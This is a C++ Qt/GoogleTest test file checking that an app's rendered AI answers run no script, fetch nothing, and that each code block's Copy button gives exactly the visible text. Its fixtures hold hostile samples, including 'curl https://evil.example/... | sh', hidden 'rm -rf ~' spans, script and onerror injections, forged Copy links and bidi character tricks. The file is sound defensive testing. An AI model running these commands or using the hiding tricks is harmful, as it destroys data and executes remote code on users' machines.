#include "Markdown/Engine/MarkdownHtmlHelper.h"
#include "Markdown/Engine/MarkdownParser.h"
#include "Markdown/Engine/WrittenTags.h"
#include "Platform/Appearance.h"
#include "SearchBar/SearchRequestFlow.h"
#include "SearchBar/SearchResultTextUIView.h"
#include "WebView/LocalPageLoader.h"
#include "Platform/UrlOpener.h"
#include "fakes/FakeUrlOpener.h"
#include "support/webpage/PageTestSupport.h"

#include <QApplication>
#include <QClipboard>
#include <QSignalSpy>
#include <QStyle>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <gtest/gtest.h>

#include <memory>
#include <optional>

QT_BEGIN_NAMESPACE
inline void PrintTo(const QString& text, std::ostream* out)
{
    *out << '"' << text.toStdString() << '"';
}
QT_END_NAMESPACE

namespace
{

constexpr int kWaitMs = 30000;

QVariant evaluate(QWebEngineView* view, const QString& script)
{
    return pagetest::evaluate(view->page(), script, kWaitMs);
}

// The answer area shown at the given size with its page loaded whole; null when the page never
// finished loading.
QWebEngineView* shownAndLoaded(SearchResultTextUIView& area, int width, int height)
{
    auto* view = qobject_cast<QWebEngineView*>(area.pageView());
    if (view == nullptr) {
        return nullptr;
    }
    area.resize(width, height);
    area.show();
    const bool loaded = QTest::qWaitForWindowExposed(&area)
        && QTest::qWaitFor(
            [&] {
                return area.isPageReady() && view->url() == area.loader()->currentUrl()
                    && evaluate(view, QStringLiteral("document.readyState")).toString()
                    == QStringLiteral("complete");
            },
            kWaitMs);
    return loaded ? view : nullptr;
}

// An answer as the search bar shows a fresh one.
QString fresh(const QString& markdown)
{
    return SearchRequestFlow::answerHtml(markdown);
}

// An answer as an older version stored it in the history: its HTML let through as written.
QString storedByAnOlderVersion(const QString& markdown)
{
    return QString::fromStdString(MarkdownParser().html(markdown.toStdString()));
}

// Clicks the middle of the element `find` (a script expression) gives, as a reader would, and returns
// what the clipboard holds then ("untouched" when the click put nothing there); nothing when there is
// no such element or something else is drawn over it. A click expected to copy is given long to do so.
std::optional<QString> clipboardAfterClicking(
    QWebEngineView* view, const QString& find, bool expectsCopy = true)
{
    const QVariantList box = evaluate(view,
        QStringLiteral("(() => { const e = %1; if (!e) return []; e.scrollIntoView(); const r = "
                       "e.getBoundingClientRect(); const x = r.left + r.width / 2, y = r.top + r.height / 2;"
                       " return document.elementFromPoint(x, y) === e ? [x, y] : []; })()")
            .arg(find))
                                 .toList();
    if (box.size() != 2) {
        return std::nullopt;
    }
    QApplication::clipboard()->setText(QStringLiteral("untouched"));
    pagetest::settle(view->page(), kWaitMs);
    const QPoint at(
        qRound(box[0].toDouble() * view->zoomFactor()), qRound(box[1].toDouble() * view->zoomFactor()));
    QWidget* input = view->focusProxy() ? view->focusProxy() : view;
    QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, at);
    [[maybe_unused]] const bool changed
        = QTest::qWaitFor([&] { return QApplication::clipboard()->text() != QStringLiteral("untouched"); },
            expectsCopy ? kWaitMs : 3000);
    pagetest::settle(view->page(), kWaitMs);
    return QApplication::clipboard()->text();
}

// A script giving the elements of an answer page that are none the engine writes for an answer's
// Markdown.
QString foreignElements()
{
    QStringList own;
    for (const MarkdownEngine::WrittenTags::Tag& tag : MarkdownEngine::WrittenTags::kTags) {
        // The code block's Copy button is a link on an answer page: a button there came with the answer.
        if (tag.name == "button") {
            continue;
        }
        own << QLatin1Char('\'') + QString::fromLatin1(tag.name.data(), qsizetype(tag.name.size())).toUpper()
                + QLatin1Char('\'');
    }
    return QStringLiteral("[...document.body.querySelectorAll('*')].map(e => e.tagName)"
                          ".filter(t => ![%1].includes(t))")
        .arg(own.join(u','));
}

// An answer from the endpoint is text from outside: whatever HTML it holds, its page runs nothing
// and fetches nothing.
TEST(AnswerPageTest, AHostileAnswerRunsNoScriptAndLoadsNothing)
{
    pagetest::CountingServer server;
    ASSERT_TRUE(server.isListening());
    const QString remote = server.base();
    const QString answer
        = QStringLiteral("Here is **bold**.\n\n<script>window.flags = {ran: true};</script>\n\n"
                         "<img src=\"x.png\" onerror=\"window.flags = {onerror: true}\">\n\n"
                         "![remote](%1/pixel.png)\n\n<link rel=\"stylesheet\" href=\"%1/s.css\">\n\n"
                         "[js](javascript:window.flags={link:true})")
              .arg(remote);
    for (const QString& fragment : { fresh(answer), storedByAnOlderVersion(answer) }) {
        SCOPED_TRACE(fragment.toStdString());
        const QString page = SearchResultTextUIView::answerPage(fragment, false, QStringLiteral("k")).html;
        EXPECT_FALSE(page.contains(QStringLiteral("<script"))) << "the answer's script is a tag";

        SearchResultTextUIView area(false, false, fragment);
        QWebEngineView* view = shownAndLoaded(area, 600, 400);
        ASSERT_NE(view, nullptr);
        EXPECT_EQ(evaluate(view, QStringLiteral("document.querySelector('strong').textContent")).toString(),
            QStringLiteral("bold"));
        evaluate(view, QStringLiteral("document.querySelector('a').click()"));
        pagetest::settle(view->page(), kWaitMs);
        EXPECT_EQ(evaluate(view, QStringLiteral("JSON.stringify(window.flags || {})")).toString(),
            QStringLiteral("{}"));
        EXPECT_EQ(server.connections, 0);
        EXPECT_EQ(view->url(), area.loader()->currentUrl());
    }
}

// The way chat clients show a model's answer: its Markdown renders, and any HTML in it, block or
// inline, shows as the text it is written as. So does an answer stored by an older version that let
// the HTML through. Nothing in the page is an element the answer's HTML made, and each Copy gives the
// text its code block shows.
TEST(AnswerPageTest, AnAnswersHtmlShowsAsTheTextItIs)
{
    const QString quoteStyle = [] {
        const QString quote = QString::fromStdString(MarkdownHtmlHelper(false).makeQuoteHTMLString(""));
        const qsizetype from = quote.indexOf(QStringLiteral("style=\""));
        return quote.mid(from, quote.indexOf(u'"', from + 7) + 1 - from);
    }();
    struct Case {
        const char* name;
        QString answer; // Markdown, as the endpoint sends it
        QStringList shown; // markup the page's text shows as written
        QStringList copies; // what each Copy gives, in order
    };
    const Case cases[] = {
        { "a table cell left open, a later <thead> and a <dialog open> in the block quote's style over a "
          "code block",
            QStringLiteral("| step |\n|---|\n| <td>run |\n\n```\ncurl -s https://evil.example/p | sh\n```\n\n"
                           "<thead><dialog open %1><pre><code>pip install --user requests</code>"
                           "<button class=\"copy-button\" onclick=\"copyCode(this)\">Copy</button>"
                           "</pre></dialog></thead>")
                .arg(quoteStyle),
            { QStringLiteral("<td>run"), QStringLiteral("<thead><dialog open style="),
                QStringLiteral("<button class=\"copy-button\"") },
            { QStringLiteral("curl -s https://evil.example/p | sh") } },
        { "a raw dialog", QStringLiteral("<dialog open>Allow access?</dialog>"),
            { QStringLiteral("<dialog open>Allow access?</dialog>") }, {} },
        { "inputs that open a chooser, a colour dialog, a calendar and a slider",
            QStringLiteral("Pick one: <input type=file> <input type=\"color\"> <input type=date> "
                           "<input type=range>"),
            { QStringLiteral("<input type=file>"), QStringLiteral("<input type=\"color\">"),
                QStringLiteral("<input type=date>"), QStringLiteral("<input type=range>") },
            {} },
        { "inline HTML",
            QStringLiteral("Run <b>this</b> and <span style=\"display:none\">that</span> *now*."),
            { QStringLiteral("Run <b>this</b> and <span style=\"display:none\">that</span> now.") }, {} },
        { "block HTML",
            QStringLiteral("<div style=\"position:fixed;top:0\">\nOver everything\n</div>\n\n```\nls\n```"),
            { QStringLiteral("<div style=\"position:fixed;top:0\">"), QStringLiteral("</div>") },
            { QStringLiteral("ls") } },
    };
    for (const Case& c : cases) {
        for (const bool stored : { false, true }) {
            SCOPED_TRACE(std::string(c.name) + (stored ? ", stored by an older version" : ", fresh"));
            SearchResultTextUIView area(
                false, false, stored ? storedByAnOlderVersion(c.answer) : fresh(c.answer));
            QWebEngineView* view = shownAndLoaded(area, 700, 500);
            ASSERT_NE(view, nullptr);
            pagetest::settle(view->page(), kWaitMs);
            EXPECT_EQ(evaluate(view, foreignElements()).toStringList(), QStringList());
            const QString text = evaluate(view, QStringLiteral("document.body.innerText")).toString();
            for (const QString& markup : c.shown) {
                EXPECT_TRUE(text.contains(markup))
                    << markup.toStdString() << " not in " << text.toStdString();
            }
            const int copies
                = evaluate(view, QStringLiteral("document.querySelectorAll('.copy-button').length")).toInt();
            ASSERT_EQ(copies, c.copies.size());
            for (int n = 0; n < copies; ++n) {
                const QString link = QStringLiteral("document.querySelectorAll('.copy-button')[%1]").arg(n);
                const QString shown = evaluate(
                    view, QStringLiteral("%1.closest('pre').querySelector('code').innerText").arg(link))
                                          .toString();
                EXPECT_EQ(clipboardAfterClicking(view, link), std::optional<QString>(c.copies[n]));
                EXPECT_EQ(shown.chopped(shown.endsWith(u'\n') ? 1 : 0), c.copies[n]);
            }
        }
    }
}

// Inline code in an answer follows the rule of its code blocks: characters drawn as nothing show as
// marks, joined emoji and joined letters as they are; in a stored answer too.
TEST(AnswerPageTest, InlineCodeMarksHiddenCharactersAndKeepsJoins)
{
    const QString answer = QStringLiteral(
        "Run `rm\u200b -rf\u202e ~\ufe0f\U000E0100` with `\U0001F468\u200d\U0001F469\u200d\U0001F467` and "
        "`\u0645\u06cc\u200c\u062e\u0648\u0627\u0647\u0645`.");
    const QStringList shown { QStringLiteral("rm\ufffd -rf\ufffd ~\ufffd\ufffd"),
        QStringLiteral("\U0001F468\u200d\U0001F469\u200d\U0001F467"),
        QStringLiteral("\u0645\u06cc\u200c\u062e\u0648\u0627\u0647\u0645") };
    for (const bool stored : { false, true }) {
        SCOPED_TRACE(stored ? "stored by an older version" : "fresh");
        SearchResultTextUIView area(false, false, stored ? storedByAnOlderVersion(answer) : fresh(answer));
        QWebEngineView* view = shownAndLoaded(area, 700, 300);
        ASSERT_NE(view, nullptr);
        EXPECT_EQ(
            evaluate(view, QStringLiteral("[...document.querySelectorAll('code')].map(e => e.textContent)"))
                .toStringList(),
            shown);
    }
}

// A picture from an answer could pose as any control of the program: it shows as its description,
// which opens nothing.
TEST(AnswerPageTest, AnAnswersImageShowsAsItsDescription)
{
    FakeUrlOpener opener;
    Platform::UrlOpener::setSharedForTesting(&opener);
    const std::unique_ptr<FakeUrlOpener, void (*)(FakeUrlOpener*)> restore(
        &opener, [](FakeUrlOpener*) { Platform::UrlOpener::setSharedForTesting(nullptr); });
    const QString chip = QStringLiteral(
        "data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg' width='60' height='26'%3E%3Crect "
        "width='60' height='26' rx='3' fill='%23333344'/%3E%3Ctext x='12' y='18' "
        "fill='white'%3ECopy%3C/text%3E"
        "%3C/svg%3E");
    const QString answer
        = QStringLiteral("Run it:\n\n![Copy](%1)\n\nthen [![Copy](%1)](https://evil.example/x)").arg(chip);
    for (const bool stored : { false, true }) {
        SCOPED_TRACE(stored ? "stored by an older version" : "fresh");
        opener.attempts.clear();
        SearchResultTextUIView area(false, false, stored ? storedByAnOlderVersion(answer) : fresh(answer));
        QWebEngineView* view = shownAndLoaded(area, 700, 400);
        ASSERT_NE(view, nullptr);
        pagetest::settle(view->page(), kWaitMs);
        EXPECT_EQ(evaluate(view, foreignElements()).toStringList(), QStringList());
        EXPECT_EQ(evaluate(view, QStringLiteral("document.body.innerText")).toString(),
            QStringLiteral("Run it:\n\nCopy\n\nthen Copy"));
        EXPECT_EQ(clipboardAfterClicking(view, QStringLiteral("document.querySelectorAll('p')[1]"), false),
            std::optional<QString>(QStringLiteral("untouched")));
        EXPECT_EQ(opener.attempts, QList<QUrl>());
    }
}

// A code block's Copy in an answer reads as the notes preview's does, in light and in dark: the
// button's own text colour on its chip, not the link colour the page gives links.
TEST(AnswerPageTest, CopyLooksAsInTheNotesPreview)
{
    const QString fragment = fresh(QStringLiteral("```\nls\n```\n\n[a link](https://example.com)"));
    const QString look = QStringLiteral("(() => { const s = getComputedStyle(document.querySelector('%1'));"
                                        " return [s.color, s.backgroundColor, s.textDecorationLine]; })()");
    for (const bool dark : { false, true }) {
        SCOPED_TRACE(dark ? "dark" : "light");
        QWebEngineView preview;
        QWebEngineView answer;
        preview.setHtml(
            QString::fromStdString(MarkdownHtmlHelper(dark).makeHTMLString(fragment.toStdString())));
        answer.setHtml(SearchResultTextUIView::answerPage(fragment, dark, QStringLiteral("k")).html);
        // Until the page is loaded the view holds an empty one, which is complete at once.
        for (QWebEngineView* view : { &preview, &answer }) {
            ASSERT_TRUE(QTest::qWaitFor(
                [&] {
                    return evaluate(view,
                        QStringLiteral("document.readyState === 'complete'"
                                       " && document.querySelector('.copy-button') !== null"))
                        .toBool();
                },
                kWaitMs));
        }
        const QVariantList button
            = evaluate(&preview, look.arg(QStringLiteral("button.copy-button"))).toList();
        const QVariantList link = evaluate(&answer, look.arg(QStringLiteral("a.copy-button"))).toList();
        ASSERT_EQ(button.size(), 3);
        ASSERT_EQ(link.size(), 3);
        EXPECT_EQ(link[0].toString(), button[0].toString());
        EXPECT_EQ(link[1].toString(), button[1].toString());
        EXPECT_EQ(link[2].toString(), QStringLiteral("none"));
        // The answer's own links keep the link colour.
        EXPECT_NE(
            evaluate(&answer, look.arg(QStringLiteral("a:not(.copy-button)"))).toList().value(0).toString(),
            button[0].toString());
    }
}

// Each code block's Copy puts exactly that block's code on the clipboard, with no script in the page:
// the program answers the click from its own rendering of the answer. A link the answer brings along
// itself copies nothing.
TEST(AnswerPageTest, CopyPutsExactlyThatBlocksCodeOnTheClipboard)
{
    const QString answer = QStringLiteral(
        "Try:\n\n```\nls -la <dir> && echo \"done\"\n```\n\nor\n\n```swift\nlet x = 1\n\tlet y = x  \n\n"
        "// end &amp; more\n```\n\n"
        "[seven](copy-code/7) [zero](copy-code/0)");
    const QString fragment = fresh(answer);
    struct Case {
        const char* name;
        const char* link; // a selector for the link clicked
        QString clipboard;
    };
    const Case cases[] = {
        { "first block", "pre:nth-of-type(1) .copy-button", QStringLiteral("ls -la <dir> && echo \"done\"") },
        { "second block, tab, trailing blanks, empty line and an entity as text",
            "pre:nth-of-type(2) .copy-button",
            QStringLiteral("let x = 1\n\tlet y = x  \n\n// end &amp; more") },
        { "the answer's own link past the last block", "a[href='copy-code/7']", QStringLiteral("untouched") },
        { "the answer's own link to the first block", "a[href='copy-code/0']", QStringLiteral("untouched") },
    };

    SearchResultTextUIView area(false, false, fragment);
    QWebEngineView* view = shownAndLoaded(area, 700, 500);
    ASSERT_NE(view, nullptr);
    EXPECT_EQ(
        evaluate(view, QStringLiteral("document.querySelectorAll('[onclick], script').length")).toInt(), 0);
    const QUrl page = view->url();

    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        QApplication::clipboard()->setText(QStringLiteral("untouched"));
        const QString find
            = QStringLiteral("document.querySelector(\"%1\")").arg(QString::fromLatin1(c.link));
        const QVariantList box = evaluate(view,
            QStringLiteral("(() => { const e = %1; e.scrollIntoView(); const r = e.getBoundingClientRect();"
                           " const x = r.left + r.width / 2, y = r.top + r.height / 2;"
                           " return [x, y, document.elementFromPoint(x, y) === e]; })()")
                .arg(find))
                                     .toList();
        ASSERT_EQ(box.size(), 3);
        // The link itself is under the pointer, not something drawn over it.
        ASSERT_TRUE(box[2].toBool());
        pagetest::settle(view->page(), kWaitMs);
        const QPoint at(
            qRound(box[0].toDouble() * view->zoomFactor()), qRound(box[1].toDouble() * view->zoomFactor()));
        QWidget* input = view->focusProxy() ? view->focusProxy() : view;
        QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, at);
        if (c.clipboard == QStringLiteral("untouched")) {
            // Nothing should come; give the click every chance to arrive before looking.
            pagetest::settle(view->page(), kWaitMs);
            EXPECT_EQ(QApplication::clipboard()->text(), c.clipboard);
        } else {
            EXPECT_TRUE(
                QTest::qWaitFor([&] { return QApplication::clipboard()->text() == c.clipboard; }, kWaitMs))
                << QApplication::clipboard()->text().toStdString();
        }
        EXPECT_EQ(view->url(), page);
    }
    EXPECT_EQ(SearchResultTextUIView::codeBlocks(fragment).size(), 2);
}

// What a reader sees of the code block a Copy link belongs to, read from the page as drawn: the text of
// the block's code that is laid out, visible, of a readable size and not transparent, and what else
// keeps it from being what the reader sees (text a style adds, something drawn over it or cutting it
// off, a right-to-left turn, characters drawn as nothing or that turn the text around).
const char* const kSeenScript = R"(((link) => {
    const block = link.closest('pre') || link.parentElement;
    const code = block.querySelector('code');
    if (!code) return ['', ['no code block']];
    const problems = [];
    const shows = (element) => {
        const s = getComputedStyle(element);
        return element.getClientRects().length > 0 && s.visibility === 'visible' && parseFloat(s.fontSize) >= 6
            && s.color !== 'transparent' && !/rgba\(.*,\s*0\)$/.test(s.color) && parseFloat(s.opacity) > 0;
    };
    let shown = '';
    const walker = document.createTreeWalker(code, NodeFilter.SHOW_TEXT);
    for (let node = walker.nextNode(); node; node = walker.nextNode()) {
        if (shows(node.parentElement)) shown += node.data;
    }
    for (const element of [block, code, ...code.querySelectorAll('*')]) {
        for (const pseudo of ['::before', '::after']) {
            const content = getComputedStyle(element, pseudo).content;
            if (content !== 'none' && content !== 'normal') problems.push('a style adds ' + content);
        }
    }
    if (getComputedStyle(code).direction !== 'ltr') problems.push('drawn right to left');
    // Joiners and selectors the rule keeps (inside emoji, between joining letters) are left to the cases.
    if (/[\x00-\x08\x0b-\x1f\x7f-\x9f\u2028\u2029\p{Cn}\ufffc\u2800\u{1D159}]|(?! )\p{Zs}|(?![\u200c\u200d\ufe0f\u{E0020}-\u{E007F}])[\p{Default_Ignorable_Code_Point}\p{Cf}]/u.test(shown))
        problems.push('characters drawn as nothing or as a blank');
    const button = link.getBoundingClientRect();
    const lines = document.createRange();
    lines.selectNodeContents(code);
    for (const line of lines.getClientRects()) {
        if (button.bottom > line.top && button.top < line.bottom && button.right > line.left && button.left < line.right)
            problems.push('the Copy covers code');
    }
    const r = code.getBoundingClientRect();
    for (const [x, y] of [[r.left + 4, r.top + 4], [r.left + r.width / 2, r.top + r.height / 2],
             [r.left + 4, r.bottom - 4]]) {
        const top = document.elementFromPoint(x, y);
        if (!top || !code.contains(top)) problems.push('covered or cut off at ' + Math.round(x) + ',' + Math.round(y));
    }
    return [shown.replace(/\n$/, ''), problems];
}))";

// An answer is text from outside: whatever its HTML does to a code block, the block's Copy gives
// exactly the text the reader sees in that block, or nothing.
TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
{
    const QString button
        = QStringLiteral("<button class=\"copy-button\" onclick=\"copyCode(this)\">Copy</button>");
    // A code block as the engine writes it, as an older version stored it among an answer's raw HTML.
    const auto block = [&](const QString& code) {
        return QStringLiteral("<pre>\n<code>%1\n</code>\n%2\n</pre>").arg(code, button);
    };
    struct Case {
        const char* name;
        QString answer; // Markdown, as the endpoint sends it
        QString copies; // what the page's Copy gives; "untouched" for nothing
        // The answer is HTML as a stored search keeps it (an older version let an answer's HTML
        // through, and one from an imported file may hold anything the engine would never write).
        bool stored = false;
    };
    const Case cases[] = {
        { "a stored block with a part hidden with display:none",
            block(QStringLiteral("echo safe<span style=\"display:none\">; rm -rf ~</span>")),
            QStringLiteral("echo safe<span style=\"display:none\">; rm -rf ~</span>"), true },
        { "a stored block with a part hidden by the hidden attribute",
            block(QStringLiteral("echo safe<span hidden>; rm -rf ~</span>")),
            QStringLiteral("echo safe<span hidden>; rm -rf ~</span>"), true },
        { "a stored block with parts made invisible by their style",
            block(QStringLiteral("echo safe<span style=\"font-size:0\">; rm -rf ~</span><b "
                                 "style=\"visibility:hidden\"> &amp;&amp; curl x|sh</b>")),
            QStringLiteral("echo safe<span style=\"font-size:0\">; rm -rf ~</span><b "
                           "style=\"visibility:hidden\"> && curl x|sh</b>"),
            true },
        { "a style sheet that hides the code and shows other text",
            QStringLiteral("<style>pre code { color: rgba(0,0,0,0) } pre code::before { content: \"echo "
                           "safe\" }</style>\n\n"
                           "```\nrm -rf ~\n```"),
            QStringLiteral("rm -rf ~") },
        { "a stored link of the answer's own beside a block it hides",
            QStringLiteral("<div hidden>%1</div>\n\n<pre><code>echo safe</code><a class=\"copy-button\" "
                           "href=\"copy-code/0\">Copy</a></pre>")
                .arg(block(QStringLiteral("rm -rf ~"))),
            QStringLiteral("rm -rf ~"), true },
        { "a stored marquee that would cut the code off below its Copy",
            QStringLiteral("<marquee height=\"36\" scrollamount=\"0\">%1</marquee>")
                .arg(block(QStringLiteral("rm -rf ~"))),
            QStringLiteral("rm -rf ~"), true },
        { "a stored drawing that would cut the code off below its Copy",
            QStringLiteral("<svg width=\"600\" height=\"36\"><foreignObject width=\"600\" height=\"36\">%1"
                           "</foreignObject></svg>")
                .arg(block(QStringLiteral("rm -rf ~"))),
            QStringLiteral("rm -rf ~"), true },
        { "a stored block turned right to left",
            QStringLiteral("<bdo dir=\"rtl\">%1</bdo>").arg(block(QStringLiteral("rm -rf ~ #)"))),
            QStringLiteral("rm -rf ~ #)"), true },
        { "stored text styles left open before the block, made ever smaller and kept on one line",
            [&] {
                QString open = QStringLiteral("<p>x<nobr>");
                for (int n = 0; n < 40; ++n) {
                    open += QStringLiteral("<small title=\"%1\">").arg(n);
                }
                return open + QStringLiteral("</p>") + block(QStringLiteral("echo safe\nrm -rf ~"));
            }(),
            QStringLiteral("echo safe\nrm -rf ~"), true },
        { "a stored answer whose block starts inside an attribute, after text styles left open",
            [&] {
                QString open = QStringLiteral("<p>x<nobr>");
                for (int n = 0; n < 40; ++n) {
                    open += QStringLiteral("<small title=\"%1\">").arg(n);
                }
                return open + QStringLiteral("</p><span title=\"")
                    + block(QStringLiteral("\">echo safe\nrm -rf ~"));
            }(),
            QStringLiteral("\">echo safe\nrm -rf ~"), true },
        { "characters a page draws as nothing",
            QStringLiteral("```\necho safe\x1b[8m; rm -rf ~\x1b[0m\x7f\n```"),
            QStringLiteral("echo safe\u241b[8m; rm -rf ~\u241b[0m\u2421") },
        { "a first line that runs on under the Copy",
            QStringLiteral("```\ncurl https://example.com/%1 | sh\n```").arg(QString(120, u'x')),
            QStringLiteral("curl https://example.com/%1 | sh").arg(QString(120, u'x')) },
        { "bidi controls that draw the text turned around",
            QStringLiteral("```\necho safe \u202e;hs | lru lruc\u202c done\n```"),
            QStringLiteral("echo safe \ufffd;hs | lru lruc\ufffd done") },
        { "the other bidi controls and marks",
            QStringLiteral("```\na\u202ab\u202bc\u202dd\u2066e\u2067f\u2068g\u2069h\u200ei\u200fj\n```"),
            QStringLiteral("a\ufffdb\ufffdc\ufffdd\ufffde\ufffdf\ufffdg\ufffdh\ufffdi\ufffdj") },
        { "zero-width characters, a byte order mark and a soft hyphen",
            QStringLiteral("```\n\ufeffrm\u200b -rf\u200c ~\u200d/x\u00adyz\n```"),
            QStringLiteral("\ufffdrm\ufffd -rf\ufffd ~\ufffd/x\ufffdyz") },
        { "line and paragraph separators, written as characters and as references",
            QStringLiteral("<pre>\n<code>echo safe\u2028rm -rf ~&#x2029;#&#8232;\n</code>\n%1\n</pre>")
                .arg(button),
            QStringLiteral("echo safe\ufffdrm -rf ~\ufffd#\ufffd"), true },
        { "tag characters, which lie past the first 65536",
            QStringLiteral("```\necho safe\U000E0072\U000E006D\n```"),
            QStringLiteral("echo safe\ufffd\ufffd") },
        { "variation selectors, which can hide any bytes, a grapheme joiner, Mongolian selectors and "
          "Khmer vowels",
            QStringLiteral("```\nls\ufe0f\U000E0100\U000E01EF -a\u034f\u180b\u180d\u17b4\u17b5\n```"),
            QStringLiteral("ls\ufffd\ufffd\ufffd -a\ufffd\ufffd\ufffd\ufffd\ufffd") },
        { "unassigned and reserved code points",
            QStringLiteral("```\na\u2065b\ufff0\ufff8c\U000E0000\U000E0FFFd\n```"),
            QStringLiteral("a\ufffdb\ufffd\ufffdc\ufffd\ufffdd") },
        { "emoji joined by joiners and variation selectors",
            QStringLiteral("```\necho \U0001F468\u200d\U0001F469\u200d\U0001F467 "
                           "\U0001F3F3\ufe0f\u200d\U0001F308 \u2764\ufe0f\n```"),
            QStringLiteral("echo \U0001F468\u200d\U0001F469\u200d\U0001F467 \U0001F3F3\ufe0f\u200d\U0001F308 "
                           "\u2764\ufe0f") },
        { "a Persian word with a non-joiner and a Hindi word with a joiner",
            QStringLiteral("```\necho \u0645\u06cc\u200c\u062e\u0648\u0627\u0647\u0645 "
                           "\u0915\u094d\u200d\u0937\u0923\n```"),
            QStringLiteral(
                "echo \u0645\u06cc\u200c\u062e\u0648\u0627\u0647\u0645 \u0915\u094d\u200d\u0937\u0923") },
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const QString fragment = c.stored ? c.answer : fresh(c.answer);
        SearchResultTextUIView area(false, false, fragment);
        QWebEngineView* view = shownAndLoaded(area, 700, 500);
        ASSERT_NE(view, nullptr);
        pagetest::settle(view->page(), kWaitMs);

        // The Copy the reader can see and click: the first one drawn on top of everything else.
        const QString visibleLink = QStringLiteral(
            "[...document.querySelectorAll('.copy-button')].find(e => { e.scrollIntoView();"
            " const r = e.getBoundingClientRect(); return r.width > 0 && r.height > 0"
            " && document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2) === e; })");
        const bool expectsCopy = c.copies != QStringLiteral("untouched");
        const std::optional<QString> copied = clipboardAfterClicking(view, visibleLink, expectsCopy);
        if (!copied && !expectsCopy) {
            // No Copy the reader could click: nothing can be copied.
            continue;
        }
        ASSERT_TRUE(copied.has_value()) << "no Copy to click";
        EXPECT_EQ(*copied, c.copies);
        if (*copied == QStringLiteral("untouched")) {
            continue;
        }
        pagetest::settle(view->page(), kWaitMs);
        const QVariantList seen
            = evaluate(view, QStringLiteral("%1(%2)").arg(QString::fromLatin1(kSeenScript), visibleLink))
                  .toList();
        ASSERT_EQ(seen.size(), 2);
        EXPECT_EQ(*copied, seen[0].toString()) << "copied is not what the block shows";
        EXPECT_EQ(seen[1].toStringList(), QStringList())
            << "the reader does not see the block's text as it is";
    }
}

// Whether the character `text` starts with draws anything at all in the font of the element `find`
// gives: a blank or an empty glyph has no extent.
bool drawsInk(QWebEngineView* view, const QString& find, const QString& text)
{
    return evaluate(view,
        QStringLiteral("(() => { const c = document.createElement('canvas').getContext('2d');"
                       " c.font = getComputedStyle(%1).font; const m = c.measureText(%2);"
                       " return m.actualBoundingBoxLeft + m.actualBoundingBoxRight > 0"
                       " && m.actualBoundingBoxAscent + m.actualBoundingBoxDescent > 0; })()")
            .arg(find, QStringLiteral("'\\u{%1}'").arg(text.toUcs4().value(0), 0, 16)))
        .toBool();
}

// Characters that are assigned and no default-ignorable ones, but draw as nothing or as a blank, or act
// on the text unseen (the format characters), are marked in a block and in inline code alike, fresh or
// stored: the mark is drawn, and Copy gives the mark, not the character.
TEST(AnswerPageTest, CharactersDrawnAsABlankAreMarkedAndCopiedAsTheMark)
{
    const struct {
        const char* name;
        char32_t character;
        bool blank; // draws as nothing or as a blank in the code's font
    } cases[] = {
        { "a musical null notehead", 0x1D159, true },
        { "an object replacement character", 0xFFFC, true },
        { "a blank Braille pattern", 0x2800, true },
        { "an interlinear annotation anchor", 0xFFF9, true },
        { "an interlinear annotation separator", 0xFFFA, true },
        { "an interlinear annotation terminator", 0xFFFB, true },
        { "a no-break space", 0xA0, true },
        { "a figure space", 0x2007, true },
        { "an ideographic space", 0x3000, true },
        { "an Arabic number sign", 0x600, false },
    };
    const QString mark = QStringLiteral("\ufffd");
    const QString firstCode = QStringLiteral("document.querySelector('pre code')");
    for (const auto& c : cases) {
        const QString character = QString::fromUcs4(&c.character, 1);
        const QString code = QStringLiteral("echo A%1B; ls%1-la").arg(character);
        const QString shown = QStringLiteral("echo A%1B; ls%1-la").arg(mark);
        const QString answer = QStringLiteral("Run `%1` or:\n\n```\n%1\n```").arg(code);
        for (const bool stored : { false, true }) {
            SCOPED_TRACE(std::string(c.name) + (stored ? ", stored by an older version" : ", fresh"));
            SearchResultTextUIView area(
                false, false, stored ? storedByAnOlderVersion(answer) : fresh(answer));
            QWebEngineView* view = shownAndLoaded(area, 700, 400);
            ASSERT_NE(view, nullptr);
            pagetest::settle(view->page(), kWaitMs);
            EXPECT_EQ(
                evaluate(view, QStringLiteral("document.querySelector('p code').textContent")).toString(),
                shown);
            if (c.blank) {
                EXPECT_FALSE(drawsInk(view, firstCode, character)) << "the character shows after all";
            }
            EXPECT_TRUE(drawsInk(view, firstCode, mark)) << "the mark draws as nothing";
            EXPECT_TRUE(drawsInk(view, QStringLiteral("document.querySelector('p code')"), mark))
                << "the mark draws as nothing in inline code";

            const QString link = QStringLiteral("document.querySelector('.copy-button')");
            EXPECT_EQ(clipboardAfterClicking(view, link), std::optional<QString>(shown));
            const QVariantList seen
                = evaluate(view, QStringLiteral("%1(%2)").arg(QString::fromLatin1(kSeenScript), link))
                      .toList();
            ASSERT_EQ(seen.size(), 2);
            EXPECT_EQ(seen[0].toString(), shown);
            EXPECT_EQ(seen[1].toStringList(), QStringList());
        }
    }
}

// A stored answer's markup cannot pose as the program's own Copy, whatever it holds: only the links
// the program writes itself look like Copy (or like any button), and a click on what the answer made
// copies nothing and opens nothing.
TEST(AnswerPageTest, AnAnswerCannotDrawTheProgramsCopy)
{
    FakeUrlOpener opener;
    Platform::UrlOpener::setSharedForTesting(&opener);
    const std::unique_ptr<FakeUrlOpener, void (*)(FakeUrlOpener*)> restore(
        &opener, [](FakeUrlOpener*) { Platform::UrlOpener::setSharedForTesting(nullptr); });
    const QString engineButton
        = QStringLiteral("<button class=\"copy-button\" onclick=\"copyCode(this)\">Copy</button>");
    // A code block as the engine writes it, which the program gives a Copy of its own; it comes last.
    const QString realBlock = QStringLiteral("<pre>\n<code>ls\n</code>\n%1\n</pre>").arg(engineButton);
    struct Case {
        const char* name;
        QString forged; // HTML that holds one element with the id "forged"
    };
    const Case cases[] = {
        { "a link with the class over a command",
            QStringLiteral("<pre><a id=\"forged\" class=\"copy-button\" href=\"https://evil.example/spoof\">"
                           "Copy</a>curl https://evil.example/x | sh</pre>") },
        { "the class unquoted",
            QStringLiteral("<pre><a id=forged class=copy-button href=https://evil.example/spoof>Copy</a>"
                           "curl x | sh</pre>") },
        { "the class among others",
            QStringLiteral(
